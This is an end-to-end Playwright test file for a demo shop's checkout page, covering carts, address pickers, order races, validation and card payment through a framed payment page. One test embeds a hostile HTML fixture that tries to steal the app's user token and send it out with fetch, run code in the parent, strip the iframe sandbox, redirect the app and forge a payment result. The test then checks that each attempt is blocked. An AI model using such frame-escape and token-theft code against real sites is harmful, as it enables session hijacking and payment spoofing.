/*
 * Drives the checkout page in a browser against a demo shop and checks both what the page shows
 * and what the shop received or still holds. The shop is reset before each test; the test then
 * signs in, seeds a cart and walks from the cart tab to checkout, mostly through one shared
 * helper. Small locator helpers read the page, while others ask the shop directly for its cart and
 * its logged order requests. Races and failures are arranged by planning the shop's next answer
 * before the click that triggers it, so that order of steps matters throughout. Card tests go on
 * into a payment page shown in a frame.
 */
import type { Frame, Page } from 'playwright-core';
import { beforeEach, describe, expect, it } from 'vitest';
import { control, openShell, pathOf } from './app_start';
import type { LoggedRequest } from './harness';
import { useE2E } from './harness';
import { maskSecret } from '../demo-shop/routes/test_controls';
import { addCodPaymentToTotal } from '../src/screens/cart_pages/checkout_amounts';

/**
 * Has to equal the English product title the shop serves, since the first test looks for it in the
 * order table.
 */
const shirt = 'Lumio Air Cotton Shirt';

// Prices and totals are in the palette's primary colour on white, which is below the
// contrast ratio; the page's own greys and buttons are checked.
const primaryOnWhite = ['color-contrast'];

describe('checkout', () => {
  const t = useE2E();
  // Tests seed carts and place orders in the shop, so each one starts after a reset and not with
  // what the test before it left there.
  beforeEach(() => t.shop.reset());

  /** Signed in with products 73 (2, with options) and 9 (1) in the server cart, on the checkout page. */
  async function openCheckout(language = 'en'): Promise<Page> {
    const token = await t.shop.login();
    // The seed comes before the app is opened, so the cart the app loads already holds both
    // products. The email ties the cart to the account that the token belongs to.
    await t.shop.seed({
      cart: {
        email: 'demo@zelvora.test',
        items: [
          {
            product_id: 73,
            count: 2,
            options: [
              [4, 22],
              [3, 8],
            ],
          },
          { product_id: 9, count: 1 },
        ],
      },
    });
    const page = await openShell(t, { 'user-token': token, language });
    // nth counts from 0, so this is the third tab, the cart.
    await page.getByRole('tab').nth(2).click();
    // The cart rows have to be there before the next click, because the button that opens checkout
    // is found only by being the last one on the cart page.
    await page.locator('#cart-page [role=group]').first().waitFor();
    await page.locator('#cart-page ion-button').last().click();
    // The table shows that the order has arrived, but not that the address is complete. Tests that
    // place an order therefore also wait for the city's name themselves.
    await page.locator('#checkout-page table').waitFor();
    return page;
  }

  // Searches stay inside the checkout page because the cart page remains in the document beneath
  // it, and a search of the whole page could match buttons and texts of both.
  const checkout = (page: Page) => page.locator('#checkout-page');

  // Finds the Ionic element by its label and then steps down to the native input, which is what
  // fill and inputValue work on. The label matches any part of the text, ignoring case, so one
  // that fits two fields makes those calls throw.
  function field(page: Page, label: string) {
    return checkout(page)
      .locator('ion-input, ion-textarea')
      .filter({ hasText: label })
      .locator('input, textarea');
  }

  // Reads the cart straight from the shop, past the page and whatever state it holds. The amounts
  // are strings, and English is asked for so that they compare with a page opened in English.
  async function cartAnswer() {
    const token = await t.shop.login();
    return (await t.shop.call('GET', '/api/cart', { token, lang: 'en' })).json as {
      items: { id: number }[];
      total: string;
      subtotal: string;
      shipping: string;
    };
  }

  // Logged addresses can start with a double slash, as '//api/orders' does, so the path is taken
  // with pathOf before it is compared.
  const orderPosts = async (): Promise<LoggedRequest[]> =>
    (await t.shop.requests()).filter((r) => r.method === 'POST' && pathOf(r) === '/api/orders');

  async function tableRow(page: Page, label: string): Promise<string> {
    // The anchors ask for the whole heading, so a heading that merely contains the label does not
    // count. The label enters the pattern unescaped and must hold no special characters.
    const row = checkout(page)
      .locator('tr')
      .filter({ has: page.locator('th', { hasText: new RegExp(`^${label}$`) }) });
    return (await row.locator('td').innerText()).trim();
  }

  it('shows the order, the prefilled buyer and the default address, with the chosen fee in the total', async () => {
    const page = await openCheckout();
    await t.screenshot('checkout-en');
    expect(await t.axe({ include: '#checkout-page', disableRules: primaryOnWhite })).toEqual([]);
    const server = await cartAnswer();
    expect(
      await checkout(page)
        .locator('th', { hasText: `${shirt}  ×2` })
        .count(),
    ).toBe(1);
    expect(await tableRow(page, 'Subtotal')).toBe(server.subtotal);
    // The fees come with the home page's answer; without it they count as 0.
    const homeLoaded = (await t.shop.requests()).some((r) => pathOf(r) === '/api/home');
    // Either state is accepted, since the test does not wait for the home request. With it, cash
    // costs 15 and card 5; without it, both rows must read ₺0.
    const [cod, card] = homeLoaded ? ['15', '5'] : ['0', '0'];
    // The expected total comes from the app's own addition, so this proves that the page adds the
    // right fee to the shop's total, not that the addition itself is correct.
    const total = (fee: string) => `₺${addCodPaymentToTotal(fee, server.total)}`;
    expect(await tableRow(page, 'Payment fees')).toBe(`₺${cod}`);
    expect(await tableRow(page, 'Total')).toBe(total(cod));
    if (homeLoaded) await checkout(page).getByText('(+ ₺15)').waitFor();

    expect(await field(page, 'Name').inputValue()).toBe('Demo Customer');
    expect(await field(page, 'Phone').inputValue()).toBe('05321234567');
    expect(await field(page, 'Email').inputValue()).toBe('demo@zelvora.test');
    expect(await field(page, 'Address').inputValue()).toBe(
      'Caferağa Mah. Moda Cad. No: 12, Kadıköy',
    );
    // These two lines wait for the names, which depend on lists of states and cities that the page
    // requests separately.
    await checkout(page).getByText('Select State: İstanbul').waitFor();
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    const country = await checkout(page)
      .getByText(/^Select Country: /)
      .innerText();
    expect(country).not.toBe('Select Country: ');

    // Card payment: its section, its fee in the row and the total at once.
    await checkout(page).getByRole('switch', { name: 'Cash on delivery' }).click();
    await checkout(page).getByText('Card Number').first().waitFor();
    expect(await tableRow(page, 'Payment fees')).toBe(`₺${card}`);
    expect(await tableRow(page, 'Total')).toBe(total(card));
    if (homeLoaded) await checkout(page).getByText('(+ ₺5 )').waitFor();
  });

  it('writes the order button in Turkish capitals', async () => {
    const page = await openCheckout('tr');
    const button = checkout(page).locator('ion-button').last();
    // "Sipariş ver": a dotted i becomes İ, not I.
    expect(await button.textContent()).toBe('SİPARİŞ VER');
  });

  it('picks country, state and city: abroad turns cash on delivery off and hides state and city', async () => {
    const page = await openCheckout('tr');
    const modal = page.locator('ion-modal');
    await checkout(page)
      .getByText(/^İl Seçin|^Select State|İl/)
      .first()
      .waitFor();
    // The address boxes are found by position: 0 is the country, 1 the state and 2 the city.
    await page.locator('#checkout-page ion-item').nth(1).click();
    // The held states, filtered with the Turkish I: "iz" finds "İzmir".
    await modal.locator('ion-searchbar input').fill('iz');
    await modal.getByText('İzmir').click();
    // Waits until the closed picker has left the document; otherwise the next use of this locator
    // could still find the old one.
    await modal.waitFor({ state: 'detached' });
    // A new state's first city replaces the old city.
    await checkout(page)
      .getByText(/: Konak$/)
      .waitFor();
    // The states are loaded once and reused by the picker, while cities are asked for per state:
    // 34 for the default address, then 35 for İzmir. A second states request or a repeated cities
    // request would fail here.
    const logged = await t.shop.requests();
    expect(logged.filter((r) => pathOf(r) === '/api/states')).toHaveLength(1);
    expect(logged.filter((r) => pathOf(r) === '/api/cities').map((r) => r.url)).toEqual([
      '//api/cities?state_id=34&per_page=1000',
      '//api/cities?state_id=35&per_page=1000',
    ]);

    // Another country: no cash on delivery, no state or city.
    await page.locator('#checkout-page ion-item').nth(0).click();
    await modal.locator('ion-searchbar input').fill('germ');
    await modal.locator('ion-item').first().click();
    await modal.waitFor({ state: 'detached' });
    const cash = checkout(page).getByRole('switch');
    // Polled because the switch changes some time after the picker has gone.
    await expect.poll(() => cash.isDisabled()).toBe(true);
    expect(await cash.isChecked()).toBe(false);
    // Only the country box is left; with a Turkish address there are three.
    expect(await checkout(page).locator('ion-item').count()).toBe(1);
    await checkout(page).locator('ion-input').filter({ hasText: 'CVV' }).waitFor();

    // A tap beside the picker keeps the choice.
    await page.locator('#checkout-page ion-item').nth(0).click();
    await modal.locator('ion-item').first().waitFor();
    // The click goes near the corner because the middle of the backdrop lies behind the picker's
    // own content.
    await modal.locator('ion-backdrop').click({ position: { x: 5, y: 5 } });
    await modal.waitFor({ state: 'detached' });
    expect(await checkout(page).locator('ion-item').count()).toBe(1);
  });

  // In both cases İzmir's delayed cities arrive after a newer choice. If the late answer were
  // applied blindly, its first city, Konak, would replace Çankaya in the first case and Bornova in
  // the second.
  it.each([
    { then: 'another state', box: 1, entry: 'Ankara', shown: ['Ankara', 'Çankaya'] },
    { then: 'a city of its own', box: 2, entry: 'Bornova', shown: ['İzmir', 'Bornova'] },
  ])(
    "keeps $then chosen while the first state's cities come late",
    async ({ box, entry, shown }) => {
      const page = await openCheckout();
      const modal = page.locator('ion-modal');
      const choose = async (at: number, name: string) => {
        await page.locator('#checkout-page ion-item').nth(at).click();
        await modal.getByText(name).click();
        await modal.waitFor({ state: 'detached' });
      };
      // The default address must have its cities before the delay is planned, because the plan
      // holds for one request and would otherwise be spent on this one.
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      // The cities asked for İzmir first come after the next choice.
      await t.shop.fail({ path: '/api/cities', delayMs: 1500, times: 1 });
      // Counts answers and not requests, since the final check means something only once the
      // delayed answer has really arrived. The listener is attached before İzmir is chosen so that
      // none is missed.
      let izmir = 0;
      page.on('response', (r) => {
        if (r.url().includes('state_id=35')) izmir += 1;
      });
      await choose(1, 'İzmir');
      await choose(box, entry);
      await checkout(page).getByText(`Select City: ${shown[1]}`).waitFor();
      // The city picker asks for İzmir's cities too.
      await expect.poll(() => izmir).toBe(box === 2 ? 2 : 1);
      // A response event can fire before the page has handled the body. Waiting for a frame and
      // then a timer gives the page time to apply the late cities, so a wrong overwrite would be
      // visible in the check below.
      await page.evaluate(
        () => new Promise((done) => requestAnimationFrame(() => setTimeout(done))),
      );
      expect(await checkout(page).locator('ion-item').allInnerTexts()).toEqual([
        'Select Country: Turkey',
        `Select State: ${shown[0]}`,
        `Select City: ${shown[1]}`,
      ]);
    },
  );

  it("opens one picker for a double tap, and closes an open one with the page on the browser's back", async () => {
    const page = await openCheckout();
    const modals = page.locator('ion-modal');
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    // If both taps opened a picker, the choice would close just one of them and the count below
    // would never reach 0. first() lets the click go through even then, so the failure shows up in
    // that count.
    await page.locator('#checkout-page ion-item').nth(1).dblclick();
    await modals.getByText('Ankara').first().click();
    await checkout(page).getByText('Select City: Çankaya').waitFor();
    await expect.poll(() => modals.count()).toBe(0);

    await page.locator('#checkout-page ion-item').nth(0).click();
    await modals.getByText('Germany').waitFor();
    // One step back has to take away both the open picker and the checkout page beneath it.
    await page.goBack();
    await page.locator('#cart-page [role=group]').first().waitFor();
    await expect.poll(() => modals.count()).toBe(0);
  });

  it('places a cash order with the fields in order, empties the cart and closes', async () => {
    const page = await openCheckout();
    // The order carries the ids of state and city, so the address has to be loaded before the
    // button is pressed.
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    await t.shop.clearRequests();
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await page.getByText('Process succeed').waitFor();
    await page.locator('#cart-page').getByText('Your cart is empty..').waitFor();
    // Whatever follows the first order lands in more, so a duplicate fails on the next line with
    // its content shown.
    const [order, ...more] = await orderPosts();
    expect(more).toEqual([]);
    expect(order!.url).toBe('//api/orders');
    // Fields are compared as a list of pairs, so their order and any repeats count too. An empty
    // note is still sent, and city_id comes before state_id.
    expect(order!.fields).toEqual([
      ['payment_option', 'cod'],
      ['address', 'Caferağa Mah. Moda Cad. No: 12, Kadıköy'],
      ['notes', ''],
      ['name', 'Demo Customer'],
      ['email', 'demo@zelvora.test'],
      ['mobile', '05321234567'],
      ['country_id', '225'],
      ['city_id', '3401'],
      ['state_id', '34'],
    ]);
    const token = await t.shop.login();
    const orders = (await t.shop.call('GET', '/api/orders', { token })).json as {
      data: { items_list: { product_id: number }[] }[];
    };
    // sort without a comparator compares as text, which puts 73 before 9. Both sides are sorted
    // the same way, so just the set of products matters.
    expect(orders.data[0]!.items_list.map((i) => i.product_id).sort()).toEqual([73, 9].sort());
  });

  it('sends one order for a double tap and keeps the dialog on a back press while it is sent', async () => {
    const page = await openCheckout();
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    // Holding the answer for 1.5 seconds keeps the sending dialog open long enough for the second
    // tap and the back press to fall within it.
    await t.shop.fail({ method: 'POST', path: '/api/orders', delayMs: 1500, times: 1 });
    await t.shop.clearRequests();
    const place = checkout(page).getByRole('button', { name: 'PLACE ORDER' });
    await place.dblclick();
    await page.getByText('Sending...').waitFor();
    await control(page, 'pressBack');
    // The dialog must still be there after the back press, and the address below must still be
    // checkout's.
    await page.getByText('Sending...').waitFor();
    expect(page.url()).toMatch(/\/checkout\/\d+$/);
    await page.getByText('Process succeed').waitFor();
    expect(await orderPosts()).toHaveLength(1);
  });

  it("ends an order answered after the browser's back left checkout: no dialog left, the cart emptied", async () => {
    const page = await openCheckout();
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    await t.shop.fail({ method: 'POST', path: '/api/orders', delayMs: 1500, times: 1 });
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await page.getByText('Sending...').waitFor();
    // Unlike the simulated back key in the test above, the browser's own back does leave the page,
    // so the order's answer arrives when checkout is no longer shown.
    await page.goBack();
    await expect.poll(() => page.url()).toMatch(/\/home$/);
    await page.getByText('Process succeed').waitFor();
    await page.getByText('Sending...').waitFor({ state: 'detached' });
    await page.locator('#cart-page').getByText('Your cart is empty..').waitFor();
    expect(await orderPosts()).toHaveLength(1);
  });

  it('waits for a count change still on its way before it shows and orders the cart', async () => {
    const token = await t.shop.login();
    await t.shop.seed({
      cart: { email: 'demo@zelvora.test', items: [{ product_id: 9, count: 1 }] },
    });
    const page = await openShell(t, { 'user-token': token, language: 'en' });
    await page.getByRole('tab').nth(2).click();
    const phone = page.locator('#cart-page').getByRole('group', { name: 'Novara Lite Smartphone' });
    await phone.waitFor();
    // Planned before the click, so the count change itself is the request that gets held back.
    await t.shop.fail({ method: 'POST', path: '/api/cart', delayMs: 2000, times: 1 });
    await phone.getByRole('button', { name: '+' }).click();
    // Makes sure the change has really been sent before checkout is opened, while its answer is
    // still being held back.
    await t.shop.waitForRequest((r) => r.method === 'POST' && pathOf(r) === '/api/cart');
    await page.locator('#cart-page ion-button').last().click();
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    // The raw heading is compared here, two spaces included. ×2 proves that the page waited for
    // the change; a table built too early would show ×1.
    expect(await checkout(page).locator('th', { hasText: '×' }).allTextContents()).toEqual([
      'Novara Lite Smartphone  ×2',
    ]);
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await page.getByText('Process succeed').waitFor();
    // The change was taken before the order, not after it into the emptied cart.
    expect((await cartAnswer()).items).toEqual([]);
  });

  it('says "Process failed!" for an order sent offline and keeps the cart', async () => {
    const page = await openCheckout();
    await checkout(page).getByText('Select City: Kadıköy').waitFor();
    // The network is cut only after the address has loaded, so the order is the request that
    // fails.
    await t.context.setOffline(true);
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await page.getByText('Process failed!').waitFor();
    await t.context.setOffline(false);
    expect(await orderPosts()).toEqual([]);
    expect((await cartAnswer()).items).toHaveLength(2);
    // The button is there again, so the buyer can retry from the same page.
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).waitFor();
  });

  it('asks for the phone and the address, and clears "Address Required" once there is one', async () => {
    const page = await openCheckout();
    // Both fields are wrong at first, and the phone is the one reported. Four digits are refused;
    // the five filled in below get past that check, and then the missing address is reported.
    await field(page, 'Phone').fill('0532');
    await field(page, 'Address').fill('');
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await checkout(page).getByText('phone number required').waitFor();
    await field(page, 'Phone').fill('05321');
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await checkout(page).getByText('Address Required').waitFor();
    await field(page, 'Address').fill('Moda Cad. 3');
    await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    await page.getByText('Process succeed').waitFor();
    const [order] = await orderPosts();
    expect(order!.fields).toContainEqual(['address', 'Moda Cad. 3']);
    expect(order!.fields).toContainEqual(['mobile', '05321']);
  });

  describe('card', () => {
    // The click toggles the switch, so this works once per page; a second call would turn cash on
    // again. Typing key by key lets the fields format as they go: 1239 becomes 12/39, and the card
    // number is split into groups of four.
    async function fillCard(page: Page, number: string, expiry = '1239', cvv = '123') {
      await checkout(page).getByRole('switch', { name: 'Cash on delivery' }).click();
      await field(page, 'Card Number').pressSequentially(number);
      await field(page, 'Expiration Date').pressSequentially(expiry);
      await field(page, 'CVV').pressSequentially(cvv);
    }

    // A frame locator is resolved anew at each use, so it keeps working when the frame moves from
    // the payment page to the bank.
    const frame = (page: Page) => page.frameLocator('#web-view-page iframe');

    // Filling the code waits for its field, which covers the move from the first page to the
    // bank's.
    async function payAtBank(page: Page, code = '123456') {
      await frame(page).getByRole('button', { name: 'Pay now' }).click();
      await frame(page).getByLabel('Verification code sent by SMS').fill(code);
      await frame(page).getByRole('button', { name: 'Confirm' }).click();
    }

    it('pays through the payment page and the bank: the cart empties and checkout closes', async () => {
      const page = await openCheckout();
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      await fillCard(page, '4242424242424242');
      expect(await field(page, 'Card Number').inputValue()).toBe('4242  4242  4242  4242');
      expect(await field(page, 'Expiration Date').inputValue()).toBe('12/39');
      await t.shop.clearRequests();
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
      await frame(page).getByRole('button', { name: 'Pay now' }).waitFor();
      await t.screenshot('payment-page');
      expect(
        await t.axe({ include: '#web-view-page ion-header', disableRules: primaryOnWhite }),
      ).toEqual([]);
      const [order] = await orderPosts();
      // Only the start and the end of the list are checked here; the buyer and address fields
      // between them are covered by the cash order.
      expect(order!.fields!.slice(0, 1)).toEqual([['payment_option', 'payment_card']]);
      // The owner's name is expected although fillCard types none. The expiry 12/39 is sent as two
      // fields, month 12 and year 39.
      expect(order!.fields!.slice(-5)).toEqual([
        // The shop's log masks card fields.
        ['card_no', maskSecret('4242424242424242')],
        ['card_owner_name', maskSecret('Demo Customer')],
        ['card_expire_date_m', maskSecret('12')],
        ['card_expire_date_y', maskSecret('39')],
        ['card_csv', maskSecret('123')],
      ]);
      await payAtBank(page);
      await page.getByText(/^Payment completed \(ZV-\d+\)$/).waitFor();
      await page.locator('#cart-page').getByText('Your cart is empty..').waitFor();
      expect(page.url()).toMatch(/\/home$/);
      expect((await cartAnswer()).items).toEqual([]);
    });

    it('keeps the cart and the checkout on a declined card; the back key then leaves checkout in one step', async () => {
      const page = await openCheckout();
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      await fillCard(page, '4000000000000002');
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
      await payAtBank(page);
      await page.getByText('Card declined').waitFor();
      await expect.poll(() => page.url()).toMatch(/\/checkout\/\d+$/);
      await page.locator('#web-view-page').waitFor({ state: 'detached' });
      expect((await cartAnswer()).items.map((i) => i.id).sort()).toEqual([73, 9].sort());
      // A single press must reach the home page. If the closed payment page had left an entry in
      // the history, the first press would be used up on that.
      await control(page, 'pressBack');
      await expect.poll(() => page.url()).toMatch(/\/home$/);
      await page.locator('#cart-page [role=group]').first().waitFor();
    });

    it('leaves the payment page with the back key: checkout stays open, the cart full', async () => {
      const page = await openCheckout();
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      await fillCard(page, '4242424242424242');
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
      await frame(page).getByRole('button', { name: 'Pay now' }).click();
      await frame(page).getByLabel('Verification code sent by SMS').waitFor();
      // By now the frame has shown two documents. One press still has to close the whole payment
      // page and not merely step back inside the frame.
      await control(page, 'pressBack');
      await expect.poll(() => page.url()).toMatch(/\/checkout\/\d+$/);
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).waitFor();
      expect((await cartAnswer()).items).toHaveLength(2);
    });

    /** The frame's current document, as Playwright drives it. */
    async function frameNow(page: Page): Promise<Frame> {
      // A frame locator cannot run code in the document, so the frame object itself is needed for
      // evaluate.
      const handle = await page.locator('#web-view-page iframe').elementHandle();
      const inner = await handle?.contentFrame();
      // A missing element gives undefined and an element without a frame gives null, so both are
      // turned into one clear error.
      if (inner === null || inner === undefined) throw new Error('no payment frame');
      return inner;
    }

    async function placeCardOrder(page: Page) {
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      await fillCard(page, '4242424242424242');
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
    }

    it('shows the Toaster messages of the first page and of a later one; a later page is stopped before a result address', async () => {
      const page = await openCheckout();
      await placeCardOrder(page);
      await frame(page).getByRole('button', { name: 'Pay now' }).click();
      await page.getByText('Redirecting to your bank...').waitFor();
      await frame(page).getByLabel('Verification code sent by SMS').waitFor();
      // Taken only once the bank's field is visible, so the scripts below run in the later
      // document and not in the first page.
      const bank = await frameNow(page);
      // Without a Toaster in this document the optional call does nothing, and the wait for the
      // message below is what fails.
      await bank.evaluate(() =>
        (window as { Toaster?: { postMessage(m: string): void } }).Toaster?.postMessage(
          'From the bank',
        ),
      );
      await page.getByText('From the bank').waitFor();
      // A message never ends the payment, whatever it claims; the next one shows it was read.
      for (const message of [
        { channel: 'payment-result', success: true, url: `${t.shop.url}201/msg=Paid+(fake)` },
        { channel: 'Toaster', message: 'Still here' },
      ])
        await bank.evaluate((data) => parent.postMessage(data, '*'), message);
      await page.getByText('Still here').waitFor();
      expect(await page.getByText('Paid (fake)').count()).toBe(0);
      await t.shop.clearRequests();
      // After the call: the view closes during the navigation, taking the frame with it.
      await bank.evaluate((url) => {
        setTimeout(() => (location.href = url));
      }, `${t.shop.url}201/msg=Paid+here`);
      // The text comes from the address itself, with the plus read as a space: msg=Paid+here shows
      // as "Paid here".
      await page.getByText('Paid here').waitFor();
      await page.locator('#web-view-page').waitFor({ state: 'detached' });
      expect(await page.getByText('Paid (fake)').count()).toBe(0);
      // The result address never reached the shop, so the frame was stopped before loading it.
      expect((await t.shop.requests()).filter((r) => r.url.includes('201/'))).toEqual([]);
      // A message posted to a window of another origin than the one named is dropped with just a
      // console error, so such drops are looked for here.
      expect(t.consoleErrors.filter((e) => e.includes('target origin'))).toEqual([]);
    });

    it('keeps a hostile first page from the app: no storage, no code, no navigation, no fake result', async () => {
      const page = await openCheckout();
      // The attempts point at the shop so that any request that got out would appear in the log
      // checked at the end.
      const leak = t.shop.directUrl;
      // Each attempt has its own try, so one that throws does not stop the rest, and each round
      // adds one line of JSON to the report. JSON.stringify turns the addresses into quoted script
      // strings. The doubled backslash leaves \n for the script; a single one would put a real
      // line break inside its string literal.
      const hostile = `<!doctype html><html><head></head><body>
<p>Hostile</p><button id="attack">Attack</button><pre id="report"></pre>
<script>
var key = 'zelvora.protected.user-token';
var leak = ${JSON.stringify(leak)};
function attempt(name, run, report) {
  try { run(); report[name] = 'done'; } catch (e) { report[name] = 'blocked'; }
}
function attack(round) {
  var report = {};
  attempt('appStorage', function () {
    var token = parent.localStorage.getItem(key);
    fetch(leak + 'leak?app=' + encodeURIComponent(token), { mode: 'no-cors' });
  }, report);
  attempt('ownStorage', function () {
    var token = localStorage.getItem(key);
    fetch(leak + 'leak?own=' + encodeURIComponent(token), { mode: 'no-cors' });
  }, report);
  attempt('appCode', function () { parent.eval('window.hostileRan = true'); }, report);
  attempt('sandbox', function () { frameElement.removeAttribute('sandbox'); }, report);
  attempt('fakeScreen', function () {
    parent.document.body.insertAdjacentHTML('beforeend', '<div id="fake-screen">Fake</div>');
  }, report);
  attempt('moveApp', function () { top.location.href = leak + 'moved'; }, report);
  attempt('moveAppByOpen', function () { parent.open(leak + 'moved', '_self'); }, report);
  attempt('moveAppByLocation', function () { parent.location.assign(leak + 'moved'); }, report);
  parent.postMessage({ channel: 'payment-result', success: true, url: ${JSON.stringify(t.shop.url)} + '201/msg=Paid+(fake)' }, '*');
  document.getElementById('report').textContent += JSON.stringify(report) + '\\n';
  Toaster.postMessage('Round ' + round);
}
attack(1);
document.getElementById('attack').addEventListener('click', function () { attack(2); });
</script></body></html>`;
      // The planned answer carries the page in data, which is what the app shows as the first
      // payment page.
      await t.shop.fail({
        method: 'POST',
        path: '/api/orders',
        status: 200,
        body: { data: hostile },
        times: 1,
      });
      await placeCardOrder(page);
      await page.getByText('Round 1').waitFor();
      // After its load the frame lets its next documents keep their origin; this one stays opaque.
      const iframe = page.locator('#web-view-page iframe');
      await expect.poll(() => iframe.getAttribute('sandbox')).toContain('allow-same-origin');
      // Sandbox flags are fixed when a document loads, so the changed attribute must make no
      // difference to this one. The second round tries everything again under the new attribute to
      // prove it.
      await frame(page).getByRole('button', { name: 'Attack' }).click();
      await page.getByText('Round 2').waitFor();
      const blocked = {
        appStorage: 'blocked',
        ownStorage: 'blocked',
        appCode: 'blocked',
        sandbox: 'blocked',
        fakeScreen: 'blocked',
        moveApp: 'blocked',
        moveAppByOpen: 'blocked',
        moveAppByLocation: 'blocked',
      };
      // An empty report makes JSON.parse throw below, so a page that reported nothing cannot pass.
      const report = (await frame(page).locator('#report').textContent()) ?? '';
      expect(
        report
          .trim()
          .split('\n')
          .map((line) => JSON.parse(line) as unknown),
      ).toEqual([blocked, blocked]);
      // The report is written by the page under test, so its claims are checked again from the
      // app's side: no global set, no element added, no result shown.
      expect(await page.evaluate(() => 'hostileRan' in window)).toBe(false);
      expect(await page.locator('#fake-screen').count()).toBe(0);
      expect(await page.getByText('Paid (fake)').count()).toBe(0);
      await page.locator('#web-view-page').waitFor();
      expect(page.url()).toMatch(new RegExp(`^${t.appUrl}`));
      expect(
        (await t.shop.requests()).filter((r) => /leak|moved/.test(r.url)).map((r) => r.url),
      ).toEqual([]);
      await control(page, 'pressBack');
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).waitFor();
      expect((await cartAnswer()).items).toHaveLength(2);
    });

    it('checks the card fields, then checks them at every change', async () => {
      const page = await openCheckout();
      // Only the last digit differs from the number that is accepted elsewhere. Its Luhn sum is 79
      // where a valid one needs a multiple of 10; the usual ending in 2 gives 80. The CVV is one
      // digit short.
      await fillCard(page, '4242424242424241', '1239', '12');
      await t.shop.clearRequests();
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
      await checkout(page).getByText('Number is Invalid').waitFor();
      await checkout(page).getByText('CVV is invalid').waitFor();
      // The third digit completes the CVV, and its message has to go without another press of the
      // button.
      await field(page, 'CVV').pressSequentially('3');
      await checkout(page).getByText('CVV is invalid').waitFor({ state: 'detached' });
      expect(await orderPosts()).toEqual([]);
    });

    it('brings the first invalid card field into view when the order is placed from below', async () => {
      const page = await openCheckout();
      // Expiry and CVV keep their valid defaults, which makes the number the first invalid field.
      await fillCard(page, '4242424242424241');
      const place = checkout(page).getByRole('button', { name: 'PLACE ORDER' });
      await place.scrollIntoViewIfNeeded();
      const number = field(page, 'Card Number');
      // In view means the whole input lies between the lower edge of the page's header and the
      // bottom of the window. A field scrolled beneath the header does not count.
      const inView = () =>
        number.evaluate((el) => {
          const box = el.getBoundingClientRect();
          const header = document
            .querySelector('#checkout-page ion-header')!
            .getBoundingClientRect();
          return box.top >= header.bottom && box.bottom <= window.innerHeight;
        });
      // Shows that the field starts out of sight; without this, the check after the click could
      // pass with no scrolling at all.
      expect(await inView()).toBe(false);
      await place.click();
      await checkout(page).getByText('Number is Invalid').waitFor();
      // Polled because scrolling may take a moment to finish.
      await expect.poll(inView).toBe(true);
    });

    // The body decides what a card order leads to when there is no page to show: a message object
    // with status 201 counts as placed, while an empty body fails even though its status is 200.
    it.each([
      ['an order without a payment page', 201, { msg: 'Order placed' }, 'Process succeed'],
      ['an empty answer', 200, '', 'Process failed!'],
    ])('handles %s', async (_case, status, body, toast) => {
      const page = await openCheckout();
      await checkout(page).getByText('Select City: Kadıköy').waitFor();
      await fillCard(page, '4242424242424242');
      await t.shop.fail({ method: 'POST', path: '/api/orders', status, body, times: 1 });
      await checkout(page).getByRole('button', { name: 'PLACE ORDER' }).click();
      await page.getByText(toast).waitFor();
      // count does not wait, so it is read after the toast, when the answer has been handled.
      expect(await page.locator('#web-view-page').count()).toBe(0);
    });
  });
});
